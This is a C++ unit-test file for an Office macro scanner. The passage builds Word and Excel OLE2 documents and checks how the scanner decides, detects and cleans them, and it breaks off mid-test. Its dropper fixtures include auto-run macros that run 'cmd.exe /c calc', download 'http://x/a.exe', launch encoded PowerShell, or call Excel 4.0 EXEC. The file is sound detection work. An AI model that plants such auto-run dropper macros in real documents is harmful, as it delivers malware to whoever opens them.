// Compound documents through the exported calls: the OLE2 scanner's order
// of decisions, its detectors, the default rules, real documents, and the
// actions of mode 1. sigtool --vba and python3-olefile confirm what each
// built document holds.
#include <gtest/gtest.h>

#include <cstdlib>

#include "excel/excel.h"
#include "ext_scan_clean/ext_scan_clean.h"
#include "olefile/olefile.h"
#include "quillcore.h"
#include "tests/biff_builder.h"
#include "tests/cfb_builder.h"
#include "tests/dropper_spellings.h"
#include "tests/testing.h"
#include "tests/vba_builder.h"

namespace sifter {
namespace {

using common::Bytes;
using testing::CfbNode;
using testing::ScanAnswer;
using testing::ShellQuote;
using testing::TempDir;

const std::string kClean = ScanAnswer(0, "");

// Word document: a WordDocument stream (a Word 97 one unless given) and,
// when sources are given, a VBA project in Macros.
Bytes wordDoc(const std::vector<std::pair<std::string, std::string>>& sources, Bytes wordStream = {}) {
  if (wordStream.empty()) {
    wordStream.assign(4608, 0);
    common::PutLE16(wordStream.data(), 0xA5EC);
  }
  std::vector<CfbNode> root = {CfbNode::Stream("WordDocument", wordStream)};
  if (!sources.empty()) root.push_back(CfbNode::Storage("Macros", testing::SimpleVbaProject(sources)));
  return testing::BuildCfb(CfbNode::Storage("Root Entry", root));
}

Bytes excelDoc(const Bytes& workbook, const std::vector<std::pair<std::string, std::string>>& sources = {},
               bool breakDir = false) {
  std::vector<CfbNode> root = {CfbNode::Stream("Workbook", workbook)};
  if (!sources.empty()) {
    std::vector<CfbNode> project = testing::SimpleVbaProject(sources);
    if (breakDir) project[0].children[0].data.assign(40, 0xEE);  // the dir stream
    root.push_back(CfbNode::Storage("_VBA_PROJECT_CUR", project));
  }
  return testing::BuildCfb(CfbNode::Storage("Root Entry", root));
}

// A Word 6 document whose macro table (at 600 of its WordDocument stream)
// holds one macro.
Bytes word6Doc(uint32_t a, uint32_t b, const std::string& table = std::string("\xff\x01\x01\x00", 4) + std::string(24, '\x01') + "\x40") {
  Bytes s(2048, 0);
  common::PutLE16(s.data(), 0xA5DC);
  common::PutLE32(s.data() + 280, a);
  common::PutLE32(s.data() + 284, b);
  std::copy(table.begin(), table.end(), s.begin() + 600);
  return testing::BuildCfb(CfbNode::Storage("Root Entry", {CfbNode::Stream("WordDocument", s)}));
}

std::string sub(const std::string& name, const std::string& body) {
  return "Attribute VB_Name = \"Module1\"\r\nSub " + name + "()\r\n" + body + "\r\nEnd Sub\r\n";
}

// The merged code the scanner sees for a document built here.
std::string mergedCode(Bytes file) {
  auto ole = olefile::NewOLEFile(std::span<uint8_t>(file), nullptr, int64_t(file.size()), true);
  EXPECT_TRUE(ole.ok());
  for (const auto& [path, project] : ole->VBAMacrosMap) return olefile::MergeMacrosCode(project.VBAModules);
  return std::string();
}

std::string sha256(const std::string& text) {
  TempDir d;
  testing::WriteFile(d / "t", text);
  std::string out;
  testing::Run("sha256sum " + ShellQuote(d / "t"), &out);
  return out.substr(0, 64);
}

// What sigtool --vba prints of a document's macros.
std::string sigtool(const std::string& path) {
  std::string out;
  testing::Run("cd /tmp && sigtool --vba=" + ShellQuote(path) + " 2>&1", &out);
  return out;
}

class Ole2Scan : public ::testing::Test {
 protected:
  void SetUp() override { UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", ""); }
  void UseRules(const std::string& ole2db, const std::string& ini) {
    testing::MakeDirs(dir_ / "vdb");
    testing::WriteFile(dir_ / "vdb/vdb.ver", std::string("1"));
    std::remove((dir_ / "vdb/ole2.db").c_str());
    if (!ole2db.empty()) testing::CopyFile(ole2db, dir_ / "vdb/ole2.db");
    testing::CopyFile(testing::BinaryDir() + "/test-rules/verdicts.db", dir_ / "vdb/rtf.db");
    testing::WriteFile(dir_ / "quillcore.ini", ini);
    testing::ChangeDir in(dir_.path());
    testing::CaptureOutput quiet;
    free(InitEngine());
  }
  void ContentRow(const std::string& digest, int status, const std::string& name) {
    std::string stmt =
        "CREATE TABLE IF NOT EXISTS hashsign (id INTEGER PRIMARY KEY AUTOINCREMENT, hash_value VARCHAR(64), "
        "file_type VARCHAR(64), wbgstatus integer DEFAULT 0, action integer DEFAULT 0, virusname VARCHAR(64), "
        "comment VARCHAR(255), update_time timestamp DEFAULT CURRENT_TIMESTAMP, created_time timestamp DEFAULT "
        "CURRENT_TIMESTAMP); INSERT INTO hashsign (hash_value, file_type, wbgstatus, action, virusname, comment) "
        "VALUES ('" + digest + "','ole2'," + std::to_string(status) + ",1,'" + name + "','');";
    ASSERT_EQ(testing::Run("sqlite3 " + ShellQuote(dir_ / "vdb/hashsign.dat") + " " + ShellQuote(stmt)), 0);
  }
  std::string Scan(const std::string& name, const Bytes& bytes, int mode = 0) {
    testing::WriteFile(docs_ / name, bytes);
    return ScanPath(docs_ / name, mode);
  }
  std::string ScanPath(const std::string& path, int mode = 0) {
    return testing::ProcessIn(dir_.path(), path, mode);
  }
  TempDir dir_, docs_;
};

// Code of exactly n merged bytes that names an auto-run procedure.
std::pair<Bytes, std::string> autoRunCodeOf(size_t n) {
  for (size_t pad = 0; pad < 200; ++pad) {
    Bytes doc = wordDoc({{"Module1", sub("AutoOpen", "x = \"" + std::string(pad, 'p') + "\"")}});
    std::string code = mergedCode(doc);
    if (code.size() == n) return {doc, code};
  }
  ADD_FAILURE() << "no padding gives " << n << " bytes";
  return {};
}

TEST_F(Ole2Scan, OrderOfDecisions) {
  const Bytes black = wordDoc({{"Module1", sub("Main", "' QUILLON-BLACK-CODE\r\nx = 1")}});
  const Bytes grayAutoRun = wordDoc({{"Module1", sub("AutoOpen", "' QUILLON-GRAY-CODE and more words here")}});
  const Bytes unknown = wordDoc({{"Module1", sub("Main", "MsgBox \"known only by its digest\"")}});
  const Bytes brokenFill = wordDoc({{"Module1", sub("AutoOpen", "' QUILLON-NO-NAME and more words here")}});
  auto [code51, text51] = autoRunCodeOf(51);
  auto [code50, text50] = autoRunCodeOf(50);

  // The built documents hold what the rows say: sigtool reads their macros.
  testing::WriteFile(docs_ / "black.doc", black);
  // sigtool prints sources lower-cased.
  EXPECT_NE(sigtool(docs_ / "black.doc").find("quillon-black-code"), std::string::npos);
  testing::WriteFile(docs_ / "auto51.doc", code51);
  EXPECT_NE(common::ToLower(sigtool(docs_ / "auto51.doc")).find("sub autoopen()"), std::string::npos);

  EXPECT_EQ(Scan("a.doc", black), ScanAnswer(2, "Test.Black.Code"));
  EXPECT_EQ(Scan("b.doc", grayAutoRun), ScanAnswer(1, "")) << "a gray rule: no detector runs";
  EXPECT_EQ(Scan("c.doc", brokenFill), kClean) << "a failed fill makes the file clean";

  UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", "[general]\nEnableHeuristic=1\n");
  EXPECT_EQ(Scan("d.doc", code51), ScanAnswer(2, ext_scan_clean::HeuristicVirusName()));
  EXPECT_EQ(Scan("e.doc", code50), kClean) << "50 bytes never reach the heuristic";
  EXPECT_EQ(Scan("f.doc", grayAutoRun), ScanAnswer(1, ""));
  EXPECT_EQ(Scan("g.doc", brokenFill), kClean);
  UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", "[general]\nEnableHeuristic=0\n");
  EXPECT_EQ(Scan("h.doc", code51), kClean) << "heuristic off";

  // Rows of the content digest database.
  ContentRow(sha256(mergedCode(black)), 0, "White.Row");
  EXPECT_EQ(Scan("i.doc", black), kClean) << "a white row beats the rule";
  ContentRow(sha256(mergedCode(unknown)), 2, "Black.Row");
  EXPECT_EQ(Scan("j.doc", unknown), ScanAnswer(2, "Black.Row"));
  ContentRow(sha256(mergedCode(grayAutoRun)), 2, "Row.Below.Rule");
  EXPECT_EQ(Scan("k.doc", grayAutoRun), ScanAnswer(1, "")) << "a black row comes after a rule";

  // No "ole2" rule set: no compound file is scanned.
  UseRules("", "[general]\nEnableHeuristic=1\n");
  EXPECT_EQ(Scan("l.doc", black), testing::NoRuleSetAnswer(docs_ / "l.doc", "ole2"));
  EXPECT_EQ(Scan("m.doc", word6Doc(1, 1)), testing::NoRuleSetAnswer(docs_ / "m.doc", "ole2"));
}

TEST_F(Ole2Scan, WorkbookStreamsAndMacroSheets) {
  using namespace testing::biff;
  Bytes xlm = MacroWorkbook({formulaTokens(callWithText(0x6E, "QUILLON-XLM-MARK"))});
  EXPECT_EQ(Scan("a.xls", excelDoc(xlm)), ScanAnswer(2, "Test.Macro.Sheet"));
  // The same stream bytes, but no sheet declared as a macro sheet: not matched.
  Bytes plainSheets = MacroWorkbook({formulaTokens(callWithText(0x6E, "QUILLON-XLM-MARK"))}, 0);
  EXPECT_EQ(Scan("b.xls", excelDoc(plainSheets)), kClean);
  // VBA code that matched: the stream is not looked at.
  EXPECT_EQ(Scan("c.xls", excelDoc(xlm, {{"Module1", sub("Main", "' QUILLON-GRAY-CODE")}})),
            ScanAnswer(1, ""));
  // A broken VBA project does not keep the stream from being tested.
  EXPECT_EQ(Scan("d.xls", excelDoc(xlm, {{"Module1", sub("Main", "' QUILLON-GRAY-CODE")}}, true)),
            ScanAnswer(2, "Test.Macro.Sheet"));
  // olefile reads the macro sheet's declaration from the built file.
  testing::WriteFile(docs_ / "a.xls", excelDoc(xlm));
  std::string out;
  testing::Run(testing::Python() +
                   " -c \"import olefile,struct,sys; d=olefile.OleFileIO(sys.argv[1]).openstream('Workbook').read();"
                   " p=0; t=[]\nwhile p+4<=len(d):\n n,s=struct.unpack_from('<HH',d,p)\n"
                   " if n==0x85: t.append(d[p+9])\n p+=4+s\nprint(t)\" " +
                   ShellQuote(docs_ / "a.xls"),
               &out);
  EXPECT_EQ(out, "[1, 0]\n");
}

TEST_F(Ole2Scan, Word6And7Documents) {
  EXPECT_EQ(Scan("a.doc", word6Doc(600, 29)), ScanAnswer(2, "MSWord.Unknown.w97.A"));
  EXPECT_EQ(Scan("b.doc", word6Doc(600, 0)), kClean);
  // The table Word 6 writes into a document without macros holds none.
  EXPECT_EQ(Scan("d.doc", word6Doc(600, 2, "\xff\x40")), kClean);
  // A table that cannot be read to its end marker is not read as clean.
  EXPECT_EQ(Scan("e.doc", word6Doc(600, 12, std::string("\xff\x01\x01\x00", 4) + std::string(8, '\x01'))),
            "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,\"Message\":\"scan "
            "incomplete: the macro table of the Word 6/7 document (12 bytes at 600 of its WordDocument stream) was not "
            "read: its record of id 0x01 cut short at byte 1 of 12\"}");
  // Fixed: the marker is cleared and the document re-scans clean.
  EXPECT_EQ(Scan("c.doc", word6Doc(600, 29), 1), ScanAnswer(2, "MSWord.Unknown.w97.A", 2, 1));
  EXPECT_EQ(ScanPath(docs_ / "c.doc"), kClean);
  std::string out;
  testing::Run(testing::Python() + " -c \"import olefile,sys; print(olefile.OleFileIO(sys.argv[1]).openstream('WordDocument').read()[280:288].hex())\" " +
                   ShellQuote(docs_ / "c.doc"),
               &out);
  EXPECT_EQ(out, "0000000000000000\n");
}

TEST_F(Ole2Scan, EncryptedWorkbooksWithTheDefaultPassword) {
  std::string fixtures = testing::BinaryDir() + "/fixtures/scan_ole2";
  ASSERT_EQ(testing::Run(testing::Python() + " " + ShellQuote(testing::SourcePath("sifter/office_crypto/make_fixtures.py")) +
                         " --workbooks " + ShellQuote(fixtures)),
            0);
  const std::string name = ext_scan_clean::DefaultPasswordVirusName();
  EXPECT_EQ(ScanPath(fixtures + "/wb_macrosheet.cfb"), ScanAnswer(2, name));
  EXPECT_EQ(ScanPath(fixtures + "/wb_plain.cfb"), kClean);
  // Under a password of its own, nothing of it was read.
  EXPECT_EQ(ScanPath(fixtures + "/wb_macrosheet_user_password.cfb"),
            "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,"
            "\"Message\":\"scan incomplete: encrypted with a password\"}");
  EXPECT_EQ(ScanPath(testing::SourcePath("sifter/office_crypto/testdata/autostart-encrypt-standardpassword.xlsm")),
            ScanAnswer(2, name));
  // Its action is delete.
  testing::CopyFile(fixtures + "/wb_vba.cfb", docs_ / "fix.xlsx");
  EXPECT_EQ(ScanPath(docs_ / "fix.xlsx", 1), ScanAnswer(2, name, 1, 1));
  EXPECT_FALSE(testing::Exists(docs_ / "fix.xlsx"));
}

TEST_F(Ole2Scan, EncryptedPackageWithoutAHitLeavesItsCodeToTheHeuristic) {
  UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", "[general]\nEnableHeuristic=1\n");
  // Encryption streams that do not decrypt beside a project whose code
  // starts itself: the default-password detector finds nothing, the
  // heuristic still sees the code.
  Bytes doc = testing::BuildCfb(CfbNode::Storage(
      "Root Entry",
      {CfbNode::Stream("EncryptionInfo", Bytes(64, 0x11)), CfbNode::Stream("EncryptedPackage", Bytes(600, 0x22)),
       CfbNode::Storage("Macros", testing::SimpleVbaProject({{"Module1", sub("AutoOpen", "MsgBox \"started by itself\"")}}))}));
  auto ole = olefile::NewOLEFile(std::span<uint8_t>(doc), nullptr, int64_t(doc.size()), false);
  ASSERT_TRUE(ole.ok());
  ASSERT_EQ(ole->DocumentTypeName, "OOXMLEncrypted");
  EXPECT_EQ(Scan("enc.doc", doc), ScanAnswer(2, ext_scan_clean::HeuristicVirusName()));
}

TEST_F(Ole2Scan, RuleActionsInModeOne) {
  EXPECT_EQ(Scan("del.doc", wordDoc({{"Module1", sub("Main", "' QUILLON-BLACK-CODE")}}), 1),
            ScanAnswer(2, "Test.Black.Code", 1, 1));
  EXPECT_FALSE(testing::Exists(docs_ / "del.doc"));
}

// The shipped default rules on documents an attacker would send, and on
// harmless ones written by Office, LibreOffice and ClamAV's test set.
class DefaultOle2Rules : public Ole2Scan {
 protected:
  void SetUp() override { UseRules(testing::DistDir() + "/vdb/ole2.db", "[general]\nEnableHeuristic=1\n"); }
};

TEST_F(DefaultOle2Rules, Droppers) {
  using namespace testing::biff;
  struct Case {
    const char* what;
    Bytes doc;
    std::string name;
  } cases[] = {
      {"Word: AutoOpen runs a shell", wordDoc({{"NewMacros", sub("AutoOpen", "Shell \"cmd.exe /c calc\", vbHide")}}),
       "Macro.Word.AutoRunDropper"},
      {"Word: Document_Open downloads",
       wordDoc({{"ThisDocument", "Private Sub Document_Open()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, 0\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      {"Excel: Workbook_Open starts a process",
       excelDoc(MacroWorkbook({}, 0), {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell -enc AAA\"\r\nEnd Sub\r\n"}}),
       "Macro.Excel.AutoRunDropper"},
      {"Excel 4.0: EXEC from a macro sheet", excelDoc(MacroWorkbook({formulaTokens(callWithText(0x6E, "cmd /c calc.exe"))})),
       "Macro.Excel4.ExecCall"},
      {"Excel 4.0: REGISTER", excelDoc(MacroWorkbook({formulaTokens(callWithText(0x95, "Kernel32"))})),
       "Macro.Excel4.ExecCall"},
      // Whatever blanks VBA takes between Sub, the name and "(", or after
      // Shell, as the editor would never write them.
      {"Word: blanks and tabs in the head and after Shell",
       wordDoc({{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub \t AutoOpen\t()\r\n  Shell  (\"cmd.exe\")\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      {"Excel: the head across line continuations",
       excelDoc(MacroWorkbook({}, 0), {{"ThisWorkbook", "Private Sub _\r\n  Workbook_Open _\r\n  ()\r\n  Shell _\r\n  \"calc\"\r\nEnd Sub\r\n"}}),
       "Macro.Excel.AutoRunDropper"},
      {"Word: a continuation after a tab",
       wordDoc({{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub\t_\r\nAutoClose()\r\n  Shell\t_\r\n\"cmd.exe\"\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      // A head without its parameter list, which VBA takes.
      {"Word: AutoOpen without a parameter list runs a shell",
       wordDoc({{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub AutoOpen\r\n  Shell \"cmd.exe /c calc\", vbHide\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      {"Word: Document_Open without a parameter list downloads",
       wordDoc({{"ThisDocument", "Private Sub Document_Open ' on opening\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, 0\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      {"Excel: Auto_Open without a parameter list runs a shell",
       excelDoc(MacroWorkbook({}, 0), {{"Module1", "Attribute VB_Name = \"Module1\"\r\nSub Auto_Open\r\n  Shell \"calc\"\r\nEnd Sub\r\n"}}),
       "Macro.Excel.AutoRunDropper"},
      // What Word runs when a document is made from the template.
      {"Word template: AutoNew runs a shell", wordDoc({{"NewMacros", sub("AutoNew", "Shell \"cmd.exe /c calc\", vbHide")}}),
       "Macro.Word.AutoRunDropper"},
      {"Word template: Document_New starts powershell",
       wordDoc({{"ThisDocument", "Private Sub Document_New()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell -enc AAA\"\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      // Static after the name, and the command as a With block's member or
      // a cell in brackets.
      {"Word: AutoOpen Static runs a shell",
       wordDoc({{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub AutoOpen Static\r\n  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}}),
       "Macro.Word.AutoRunDropper"},
      {"Word: Shell runs a document variable of a With block",
       wordDoc({{"NewMacros", sub("AutoOpen", "With ActiveDocument.Variables(\"c\")\r\n  Shell .Value, vbHide\r\nEnd With")}}),
       "Macro.Word.AutoRunDropper"},
      {"Excel: Shell runs a cell in brackets", excelDoc(MacroWorkbook({}, 0), {{"Module1", sub("Auto_Open", "Shell [A1]")}}),
       "Macro.Excel.AutoRunDropper"},
      // What Excel runs when the workbook closes, as in a macro package.
      {"Excel: Workbook_BeforeClose runs a shell",
       excelDoc(MacroWorkbook({}, 0), {{"ThisWorkbook", "Private Sub Workbook_BeforeClose(Cancel As Boolean)\r\n  Shell \"calc\"\r\nEnd Sub\r\n"}}),
       "Macro.Excel.AutoRunDropper"},
      {"Word: a harmless macro", wordDoc({{"Module1", sub("FormatTable", "Selection.Tables(1).Style = \"Grid\"")}}), ""},
      {"Word template: AutoNew that only types a greeting", wordDoc({{"NewMacros", sub("AutoNew", "Selection.TypeText \"Dear \"")}}), ""},
      {"Word: AutoOpenLater without a parameter list, and a shell",
       wordDoc({{"Module1", "Attribute VB_Name = \"Module1\"\r\nSub AutoOpenLater\r\n  Shell \"calc.exe\"\r\nEnd Sub\r\n"}}), ""},
      {"Word: a comment names Sub AutoOpen, a macro run by hand starts a shell",
       wordDoc({{"Module1", "Attribute VB_Name = \"Module1\"\r\n' Not run from Sub AutoOpen\r\nSub RunTool()\r\n  Shell \"notepad.exe\"\r\nEnd Sub\r\n"}}), ""},
      {"Word: a name that only begins AutoOpen, and a shell",
       wordDoc({{"Module1", sub("AutoOpenLater", "Shell \"calc.exe\"")}}), ""},
      {"Excel 4.0: only ALERT", excelDoc(MacroWorkbook({formulaTokens(callWithText(0x76, "hello"))})), ""},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    std::string file = "d" + std::to_string(n++) + ".doc";
    EXPECT_EQ(Scan(file, c.doc), c.name.empty() ? kClean : ScanAnswer(2, c.name));
  }
}

// A Word document of one module (its source in bytes of the code page),
// its controls (by their names in UTF-8) in the ObjectPool as Word keeps
// them: a storage per control, its name in "\x03OCXNAME" in UTF-16.
Bytes wordDocumentWithControls(const std::string& module, const std::string& code, const std::vector<std::string>& controls,
                               uint16_t codePage = 1252) {
  Bytes word(4608, 0);
  common::PutLE16(word.data(), 0xA5EC);
  std::vector<CfbNode> root = {
      CfbNode::Stream("WordDocument", word),
      CfbNode::Storage("Macros", testing::SimpleVbaProject({{module, "Attribute VB_Name = \"" + module + "\"\r\n" + code}}, codePage))};
  std::vector<CfbNode> pool;
  for (const std::string& control : controls) {
    Bytes name = common::EncodeUTF16LE(control);
    name.insert(name.end(), {0, 0});
    pool.push_back(CfbNode::Storage("_" + std::to_string(1000 + pool.size()),
                                    {CfbNode::Stream(std::string("\x03") + "OCXNAME", name), CfbNode::Stream("contents", Bytes(64, 0))}));
  }
  if (!pool.empty()) root.push_back(CfbNode::Storage("ObjectPool", pool));
  return testing::BuildCfb(CfbNode::Storage("Root Entry", root));
}

// Each spelling in a Word document, its controls in the ObjectPool: a
// dropper is named and cleaned (its VBA removed, so that it rescans clean),
// a harmless macro stays clean.
TEST_F(DefaultOle2Rules, DropperSpellings) {
  int n = 0;
  for (const testing::DropperSpelling& s : testing::DropperSpellings()) {
    SCOPED_TRACE(s.what);
    const std::string file = "spelling" + std::to_string(n++) + ".doc";
    const Bytes doc = wordDocumentWithControls(s.module, s.code, s.controls);
    if (!s.dropper) {
      EXPECT_EQ(Scan(file, doc), kClean);
      continue;
    }
    EXPECT_EQ(Scan(file, doc), ScanAnswer(2, "Macro.Word.AutoRunDropper"));
    EXPECT_EQ(Scan(file, doc, 1), ScanAnswer(2, "Macro.Word.AutoRunDropper", 2, 1));
    EXPECT_EQ(ScanPath(docs_ / file), kClean);
  }
}

// A control named in letters beyond ASCII, its event spelled in another
// case in the project's code page: the event is the control's.
TEST_F(DefaultOle2Rules, ControlEventsInOtherCasesBeyondASCII) {
  int n = 0;
  for (const testing::ControlInAnotherCase& c : testing::ControlsInOtherCases()) {
    SCOPED_TRACE(c.what);
    const std::string code = "Private Sub " + c.event + "_Layout()\r\n  Shell \"cmd.exe /c calc\", vbHide\r\nEnd Sub\r\n";
    EXPECT_EQ(Scan("control" + std::to_string(n++) + ".doc", wordDocumentWithControls("ThisDocument", code, {c.control}, c.codePage)),
              ScanAnswer(2, "Macro.Word.AutoRunDropper"));
  }
}

// A Frame as the Ctls stream keeps it: its class id, then its properties,
// none set.
const Bytes kFrameData = {0x20, 0x20, 0x18, 0x6E, 0x60, 0xF4, 0xCE, 0x11, 0x9B, 0xCD, 0x00, 0xAA, 0x00, 0x60,
                          0x8E, 0x01, 0x00, 0x04, 0x04, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00};

// The LibreOffice-written workbook whose Sheet1 holds a form button named
// cpp (testdata/lo-button.xls, from lo-button.fods), its project's Sheet1
// module holding `code`. With `frame`, the button becomes what Excel writes
// for an ActiveX Frame kept in a storage of its own: the shape's object
// record a picture that holds a control (fCtl), whose formula names the
// class Forms.Frame.1 and the storage MBD01521263, the button's text box
// gone, and the storage holding the Frame's class. `name` (three letters)
// names the shape instead of cpp. With `inCtls`, the Frame's data lies in
// the Ctls stream instead, where LibreOffice reads a control from (it
// imports no control kept in a storage).
Bytes frameWorkbook(const std::string& code, bool frame = true, const std::string& name = "cpp", bool inCtls = false) {
  const std::string source = testing::ReadFile(testing::SourcePath("sifter/tests/testdata/lo-button.xls"));
  CfbNode root = testing::TreeOf(Bytes(source.begin(), source.end()), {});
  CfbNode* workbook = nullptr;
  for (CfbNode& c : root.children)
    if (c.name == "Workbook") workbook = &c;
  EXPECT_TRUE(workbook);
  if (!workbook) return {};
  const Bytes in = workbook->data;
  Bytes out;
  const std::string wzName = "\x80\xc3\x08\x00\x00\x00";  // complex wzName of 8 bytes: "cpp" and its NUL
  bool textBox = false;
  for (size_t at = 0; at + 4 <= in.size();) {
    const uint16_t type = common::LE16(in.data() + at), size = common::LE16(in.data() + at + 2);
    Bytes record(in.begin() + std::ptrdiff_t(at), in.begin() + std::ptrdiff_t(at + 4 + size));
    at += 4 + size;
    const std::string body(record.begin() + 4, record.end());
    if (type == 0x00EC && body.find(wzName) != std::string::npos) {
      const size_t n = body.find(wzName) + 6 + 6 * 2;  // past both property entries
      const size_t named = body.find(std::string("c\0p\0p\0", 6), n);
      EXPECT_NE(named, std::string::npos);
      for (size_t i = 0; i < 3 && named != std::string::npos; ++i) record[4 + named + 2 * i] = uint8_t(name[i]);
      if (frame) {
        // The containers that run on into the text box's record end 8 bytes sooner.
        for (size_t p = 0; p + 8 <= size;) {
          const uint32_t len = common::LE32(record.data() + 4 + p + 4);
          if ((record[4 + p] & 0x0F) != 0x0F) {
            p += 8 + len;
            continue;
          }
          if (p + 8 + len > size) common::PutLE32(record.data() + 4 + p + 4, len - 8);
          p += 8;
        }
      }
    } else if (frame && type == 0x005D) {
      Bytes obj = {0x15, 0x00, 0x12, 0x00, 0x08, 0x00, record[10], record[11], 0x11, 0x60};  // a picture
      obj.resize(obj.size() + 12, 0);
      // fCtl, and fPrstm for data in the Ctls stream
      const Bytes cf = {0x07, 0x00, 0x02, 0x00, 0x02, 0x00}, pio = {0x08, 0x00, 0x02, 0x00, uint8_t(inCtls ? 0x30 : 0x10), 0x00};
      obj.insert(obj.end(), cf.begin(), cf.end());
      obj.insert(obj.end(), pio.begin(), pio.end());
      const std::string cls = "Forms.Frame.1";
      Bytes fmla = {0x05, 0x00, 0, 0, 0, 0, 0x02, 0, 0, 0, 0, 0x03, uint8_t(cls.size()), 0x00, 0x00};
      fmla.insert(fmla.end(), cls.begin(), cls.end());
      if (fmla.size() % 2) fmla.push_back(0);
      Bytes pict = {0x09, 0x00, 0, 0, uint8_t(fmla.size()), 0x00};
      pict.insert(pict.end(), fmla.begin(), fmla.end());
      // The storage's id, or the data's place and size in the Ctls stream;
      // then an empty key and no cell formulas.
      const Bytes where = inCtls ? Bytes{0, 0, 0, 0, uint8_t(kFrameData.size()), 0, 0, 0} : Bytes{0x63, 0x12, 0x52, 0x01};
      pict.insert(pict.end(), where.begin(), where.end());
      pict.insert(pict.end(), 8, 0);
      common::PutLE16(pict.data() + 2, uint16_t(pict.size() - 4));
      obj.insert(obj.end(), pict.begin(), pict.end());
      obj.insert(obj.end(), {0, 0, 0, 0});
      record = {0x5D, 0x00, uint8_t(obj.size()), 0x00};
      record.insert(record.end(), obj.begin(), obj.end());
    } else if (frame && type == 0x00EC && body.find(std::string("\x0d\xf0", 2)) == 2) {
      textBox = true;
      continue;
    } else if (textBox && (type == 0x01B6 || type == 0x003C)) {
      continue;
    }
    if (type != 0x003C) textBox = textBox && type == 0x01B6;
    out.insert(out.end(), record.begin(), record.end());
  }
  workbook->data = out;
  if (frame && inCtls) root.children.push_back(CfbNode::Stream("Ctls", kFrameData));
  if (frame && !inCtls) {
    // The Frame's class: CLSID {6E182020-F460-11CE-9BCD-00AA00608E01}.
    Bytes compObj = {0x01, 0x00, 0xFE, 0xFF, 0x03, 0x0A, 0x00, 0x00, 0xFF, 0xFF, 0xFF, 0xFF,
                     0x20, 0x20, 0x18, 0x6E, 0x60, 0xF4, 0xCE, 0x11, 0x9B, 0xCD, 0x00, 0xAA, 0x00, 0x60, 0x8E, 0x01};
    for (const std::string& text : {std::string("Microsoft Forms 2.0 Frame"), std::string(), std::string("Forms.Frame.1")}) {
      Bytes len(4, 0);
      common::PutLE32(len.data(), uint32_t(text.empty() ? 0 : text.size() + 1));
      compObj.insert(compObj.end(), len.begin(), len.end());
      compObj.insert(compObj.end(), text.begin(), text.end());
      if (!text.empty()) compObj.push_back(0);
    }
    root.children.push_back(CfbNode::Storage(
        "MBD01521263", {CfbNode::Stream("\x01" "CompObj", compObj), CfbNode::Stream("f", Bytes(16, 0)),
                        CfbNode::Stream("o", Bytes())}));
  }
  root.children.push_back(CfbNode::Storage(
      "_VBA_PROJECT_CUR", testing::SimpleVbaProject({{"Sheet1", "Attribute VB_Name = \"Sheet1\"\r\n" + code}})));
  return testing::BuildWithClsid(root, testing::kExcelClsid);
}

const char* kFrameLayoutDropper =
    "Private Sub cpp_Layout()\r\n  Dim c As String\r\n  c = \"cmd /c \" & \"calc\"\r\n  Shell c, vbHide\r\nEnd Sub\r\n";

// An ActiveX control on an Excel 97-2003 sheet is named by its shape, as
// Excel binds its events (LibreOffice imports the shape under that name):
// the Frame's Layout event, which fires as the sheet is shown, starts the
// dropper. A form button of the same name fires no such event, a Frame of
// another name is not the procedure's, and a Frame's harmless Layout stays
// harmless.
TEST_F(DefaultOle2Rules, ControlEventsOfAnExcelSheetsFrame) {
  const std::string dropper = ScanAnswer(2, "Macro.Excel.AutoRunDropper");
  EXPECT_EQ(Scan("frame.xls", frameWorkbook(kFrameLayoutDropper)), dropper);
  EXPECT_EQ(Scan("frame.xls", frameWorkbook(kFrameLayoutDropper), 1), ScanAnswer(2, "Macro.Excel.AutoRunDropper", 2, 1));
  EXPECT_EQ(ScanPath(docs_ / "frame.xls"), kClean);
  EXPECT_EQ(Scan("button.xls", frameWorkbook(kFrameLayoutDropper, false)), kClean);
  EXPECT_EQ(Scan("other.xls", frameWorkbook(kFrameLayoutDropper, true, "top")), kClean);
  EXPECT_EQ(Scan("caption.xls", frameWorkbook("Private Sub cpp_Layout()\r\n  Me.Range(\"A2\").Value = \"Shown\"\r\nEnd Sub\r\n")),
            kClean);
  EXPECT_EQ(Scan("ctls.xls", frameWorkbook(kFrameLayoutDropper, true, "cpp", true)), dropper);

  // LibreOffice's reading of the control in the Ctls stream, and of the
  // cleaned workbook.
  if (!testing::HaveCommand("soffice")) GTEST_SKIP() << "LibreOffice is not installed";
  ASSERT_EQ(testing::Run("cd " + ShellQuote(docs_.path()) + " && HOME=" + ShellQuote(docs_.path()) +
                         " timeout 120 soffice --headless --convert-to fods ctls.xls frame.xls >/dev/null 2>&1"),
            0);
  EXPECT_TRUE(common::Contains(testing::ReadFile(docs_ / "frame.fods"), "Quarterly figures"));
  const std::string flat = testing::ReadFile(docs_ / "ctls.fods");
  // An ActiveX control (ControlTypeinMSO 2), LibreOffice's group box.
  const size_t control = flat.find("<form:frame form:name=\"cpp\"");
  ASSERT_NE(control, std::string::npos) << flat;
